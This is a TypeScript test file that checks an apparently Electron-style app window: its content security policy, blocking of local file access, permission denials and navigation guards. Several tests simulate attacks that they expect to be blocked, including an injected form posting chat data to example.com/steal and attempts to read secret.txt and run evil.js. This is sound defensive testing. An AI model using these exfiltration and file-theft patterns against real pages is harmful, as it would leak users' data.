// What the packaged page may do in the window: its policy, permissions, new windows, navigation.
import fs from "node:fs";
import http from "node:http";
import type { AddressInfo } from "node:net";
import os from "node:os";
import path from "node:path";
import { pathToFileURL } from "node:url";
import sharp from "sharp";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { BUILT_PAGE, FIXTURE_APP, type Harness, openHarness } from "../fixtures/pages/host-harness.ts";

// Without a built index.html the group is skipped rather than failed. Its tests share one window,
// so whatever a test adds to the page is still there for the next one.
describe.skipIf(!fs.existsSync(path.join(BUILT_PAGE, "index.html")))("the packaged page", () => {
  let h: Harness;
  beforeAll(async () => {
    h = await openHarness({ rendererDir: BUILT_PAGE });
  });
  afterAll(async () => {
    // If openHarness rejects, h was never assigned; the optional call keeps this hook from adding
    // a second error to the real one.
    await h?.close();
  });

  it("runs under its policy: no inline or foreign scripts, no connections, no form sent", async () => {
    // The function is passed as source text and runs inside the page, so it can't use variables of
    // the test; only its returned object comes back. Its listener is added before the first
    // forbidden step because violation events are not repeated for late listeners. The closing 200
    // ms give the foreign script and the form time to be reported.
    const result = await h.run<{
      meta: string;
      inlineRan: boolean;
      fetchBlocked: boolean;
      violations: string[];
    }>(
      `async function () {
        const violations = [];
        document.addEventListener("securitypolicyviolation", (e) => violations.push(e.violatedDirective));
        const meta = document.querySelector('meta[http-equiv="Content-Security-Policy"]')?.content ?? "";
        const inline = document.createElement("script");
        inline.textContent = "window.inlineRan = true;";
        document.head.append(inline);
        let fetchBlocked = false;
        try { await fetch("https://example.com/"); } catch { fetchBlocked = true; }
        const s = document.createElement("script");
        s.src = "https://example.com/x.js";
        document.head.append(s);
        // an injected form would carry what the page shows away
        const form = document.createElement("form");
        form.method = "post";
        form.action = "https://example.com/steal";
        const field = document.createElement("input");
        field.name = "chat";
        field.value = "geheim";
        form.append(field);
        document.body.append(form);
        form.submit();
        await new Promise((r) => setTimeout(r, 200));
        return { meta, inlineRan: window.inlineRan === true, fetchBlocked, violations };
      }`,
    );
    expect(result.meta).toContain("connect-src 'none'");
    expect(result.inlineRan).toBe(false);
    // A rejected fetch alone could also mean that the machine is offline. The connect-src entry in
    // the violations below shows that the policy was the cause.
    expect(result.fetchBlocked).toBe(true);
    // Compared without regard to order or extras: the inline script and the foreign one both count
    // against script-src-elem, so that name can turn up twice.
    expect(result.violations).toEqual(
      expect.arrayContaining(["connect-src", "script-src-elem", "form-action"]),
    );
  });

  it("reaches no other file on the disk: no frame, image, script or fetch of one", async () => {
    // The browser reads file pages as one origin, so the policy's 'self' would admit them all.
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), "tw-files-"));
    // The files have to exist, since a missing file would be refused as well and prove nothing.
    // For the same reason the image is a real PNG: its error can't come from decoding.
    fs.writeFileSync(path.join(dir, "secret.txt"), "geheim");
    fs.writeFileSync(path.join(dir, "evil.js"), "window.evilRan = true;");
    fs.writeFileSync(path.join(dir, "evil.mjs"), "window.evilRan = true;");
    await sharp({ create: { width: 2, height: 2, channels: 3, background: "#ff0000" } })
      .png()
      .toFile(path.join(dir, "red.png"));
    // The URL has no slash at its end, which is why the page code appends names as "/secret.txt".
    const base = pathToFileURL(dir).href;
    try {
      // The folder's URL is handed over as an argument because the function can't see it
      // otherwise. The waits for frame and script also end after 10 seconds, so a missing event
      // leads to a failed comparison and not to a hanging test.
      const result = await h.run<Record<string, unknown>>(
        `async function (base) {
          const out = {};
          const frame = document.createElement("iframe");
          // A refused frame still ends with a load (of the error page).
          const frameDone = new Promise((r) => { frame.onload = r; setTimeout(r, 10000); });
          frame.src = base + "/secret.txt";
          document.body.append(frame);
          const img = new Image();
          img.src = base + "/red.png";
          out.image = await new Promise((r) => { img.onload = () => r("loaded"); img.onerror = () => r("refused"); });
          const script = document.createElement("script");
          const scriptDone = new Promise((r) => { script.onload = r; script.onerror = r; setTimeout(r, 10000); });
          script.src = base + "/evil.js";
          document.head.append(script);
          try { await import(base + "/evil.mjs"); out.module = "ran"; } catch { out.module = "refused"; }
          try { out.fetch = await (await fetch(base + "/secret.txt")).text(); } catch { out.fetch = "refused"; }
          await Promise.all([frameDone, scriptDone]);
          let text = null;
          try { text = frame.contentDocument?.body?.textContent ?? null; } catch {}
          out.frame = text;
          out.scriptRan = window.evilRan === true;
          return out;
        }`,
        base,
      );
      // A frame showing the error page gives no readable document, so its text stays null; an
      // admitted file would give "geheim". Both evil files set the same flag, so scriptRan covers
      // the classic script and the module together.
      expect(result).toEqual({
        image: "refused",
        module: "refused",
        fetch: "refused",
        frame: null,
        scriptRan: false,
      });
      // The page's own files still load.
      expect(
        await h.run("function () { return document.getElementById('root').children.length; }"),
      ).toBeGreaterThan(0);
    } finally {
      // Runs after a failed expectation too, so no temporary folder is left behind.
      fs.rmSync(dir, { recursive: true, force: true });
    }
  });
});

describe("window guards", () => {
  let h: Harness;
  beforeAll(async () => {
    h = await openHarness({ rendererDir: FIXTURE_APP });
  });
  afterAll(async () => {
    await h?.close();
  });

  it("denies permission requests without asking, but lets the page write text to the clipboard", async () => {
    // A query can also answer "prompt", which would mean that a question to the user is still
    // possible; the test insists on "denied". For the position, error code 1 is the refusal. Other
    // codes become "error", so a machine that merely can't find its position does not pass as one
    // that refused.
    const states = await h.run<Record<string, string>>(`async function () {
      const q = async (name) => (await navigator.permissions.query({ name })).state;
      const geo = await new Promise((r) => navigator.geolocation.getCurrentPosition(() => r("granted"), (e) => r(e.code === 1 ? "denied" : "error")));
      return {
        geolocation: await q("geolocation"),
        camera: await q("camera"),
        notifications: await Notification.requestPermission(),
        position: geo,
        clipboardWrite: await q("clipboard-write"),
        clipboardRead: await q("clipboard-read"),
      };
    }`);
    expect(states).toEqual({
      geolocation: "denied",
      camera: "denied",
      notifications: "denied",
      position: "denied",
      clipboardWrite: "granted",
      clipboardRead: "denied",
    });
  });

  it("opens no window: https links go to the system browser, others nowhere", async () => {
    // Four attempts in one go: window.open with an https and an http address, then clicks on two
    // links of the fixture page.
    const opened = await h.run<unknown[]>(`async function () {
      const a = window.open("https://example.com/a");
      const b = window.open("http://example.com/b");
      document.getElementById("external").click();
      document.getElementById("plain").click();
      return [a, b];
    }`);
    // Even the https address gives null: the system browser takes it over, and the page gets no
    // window object to work with.
    expect(opened).toEqual([null, null]);
    // A request behind them comes back after the window requests have been handled.
    await h.run("async function () { try { await tindle.cache.size(); } catch {} }");
    // The exact list also proves the refusals, since the http address or the plain link would make
    // it longer.
    expect(h.shell.opened).toEqual(["https://example.com/a", "https://example.com/help"]);
  });

  it("cancels navigations away from the app's page and keeps the page", async () => {
    const start = h.win.page.getURL();
    // A website, a file elsewhere on the disk, and a neighbour of the app's folder. The last is
    // derived from the page's own address: from ".../app/index.html" the relative path leads to
    // ".../outside/frame.html", so a check that only looks for a file address would let it
    // through.
    for (const target of [
      "https://example.com/",
      "file:///etc/hostname",
      new URL("../outside/frame.html", start).href,
    ]) {
      // The marker lives on the window object of this document. It would be lost if the page were
      // replaced or reloaded, even if the address ended up the same.
      await h.run(`function (u) { window.marker = "still here"; location.href = u; }`, target);
      // A cancelled navigation reports nothing that could be awaited, so the test allows a fixed
      // time in which a wrongly admitted one would show.
      await new Promise((r) => setTimeout(r, 400));
      expect(h.win.page.getURL()).toBe(start);
      expect(await h.run("function () { return window.marker; }")).toBe("still here");
    }
    // Within the app's folder navigation works.
    await h.run(`function () { location.hash = "#/settings"; }`);
    await h.until(`function () { return location.hash === "#/settings"; }`);
  });

  // These targets load without a request to a server or the disk, so they must be stopped inside
  // the page. Each row gives a name and the page code that tries to leave.
  it.each([
    ["about:blank", `function () { location.href = "about:blank"; }`],
    ["about:blank by replace", `function () { location.replace("about:blank#x"); }`],
    [
      "a blob: document",
      `function () { location.href = URL.createObjectURL(new Blob(["<p>weg</p>"], { type: "text/html" })); }`,
    ],
    [
      "a form sent to about:blank",
      `function () { const f = document.createElement("form"); f.action = "about:blank"; document.body.append(f); f.submit(); }`,
    ],
  ])("cancels a load the request filter never sees: %s", async (_name, leave) => {
    const start = h.win.page.getURL();
    // The navigation is decided while its event is dispatched, before anything unloads.
    await h.run(`function () {
      window.marker = "still here";
      window.seen = new Promise((r) => navigation.addEventListener("navigate", (e) => r(e.defaultPrevented), { once: true }));
    }`);
    // The leaving code runs in a call of its own, after the listener is in place; the promise on
    // window carries the outcome from one call to the next.
    await h.run(leave);
    // Listeners run in the order they were added, so this late one sees whether an earlier one has
    // already cancelled the event.
    const prevented = await h.run("function () { return window.seen; }");
    expect(prevented).toBe(true);
    expect(h.win.page.getURL()).toBe(start);
    expect(await h.run("function () { return window.marker; }")).toBe("still here");
  });

  it("leaves no earlier document to go back to, while going back within the page works", async () => {
    // The host's blank page came before the app's page; only the page's own entries remain.
    await h.run(`function () { window.marker = "still here"; history.pushState(null, "", "#/a"); }`);
    // history.length counts all entries of the window, navigation.entries() only those of the
    // page's own origin around the current one. If both numbers agree, no foreign entry is left;
    // sameDocument then rules out an earlier load of the page itself.
    const history = await h.run<{ length: number; own: number; others: number }>(`function () {
      const entries = navigation.entries();
      return { length: history.length, own: entries.length, others: entries.filter((e) => !e.sameDocument).length };
    }`);
    // The length is compared with the page's own count and not with a fixed number, because
    // earlier tests in this window add entries too, such as "#/settings".
    expect(history).toEqual({ length: history.own, own: history.own, others: 0 });
    // pushState made the current entry the last one, so this goes to the very first: with 3
    // entries it is go(-2), from index 2 to index 0.
    await h.run("function () { history.go(1 - history.length); }");
    await h.until("function () { return navigation.currentEntry.index === 0; }");
    // Going back between entries of one document loads nothing, so the marker must survive.
    expect(await h.run("function () { return window.marker; }")).toBe("still here");
  });
});

describe("policy header", () => {
  let h: Harness;
  beforeAll(async () => {
    // This group has a window of its own because its test takes the policy header away from the
    // page.
    h = await openHarness({ rendererDir: FIXTURE_APP });
  });
  afterAll(async () => {
    await h?.close();
  });

  it("is set on web pages that reach the window", async () => {
    // The server sends no policy itself, so any policy on the framed page comes from the window.
    // The inline script reports to the parent page, which makes its running visible there.
    const server = http.createServer((_req, res) => {
      res.setHeader("content-type", "text/html");
      res.end("<script>parent.postMessage('inline ran', '*')</script>");
    });
    // Port 0 lets the system pick a free one. The number is known only once the server listens, so
    // the address is built after this wait.
    await new Promise<void>((r) => server.listen(0, "127.0.0.1", r));
    const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}/`;
    // Each call loads the address in a new frame and collects messages in its own array, so the
    // second result can't contain messages of the first.
    const probe = () =>
      h.run<unknown[]>(
        `async function (u) {
          const got = [];
          window.addEventListener("message", (e) => got.push(e.data));
          const f = document.createElement("iframe");
          const loaded = new Promise((r) => { f.onload = r; setTimeout(r, 10000); });
          f.src = u;
          document.body.append(f);
          await loaded;
          // The frame's message is on its way once the frame has loaded.
          await new Promise((r) => setTimeout(r, 100));
          f.remove();
          return got;
        }`,
        url,
      );
    try {
      expect(await probe()).not.toContain("inline ran");
      // The same page without the header runs: the probe itself works.
      h.win.page.setResponseHeader("Content-Security-Policy", null);
      // Nothing here signals when the changed header takes effect, hence the fixed wait before the
      // second probe.
      await new Promise((r) => setTimeout(r, 200));
      expect(await probe()).toContain("inline ran");
    } finally {
      server.close();
    }
  });
});
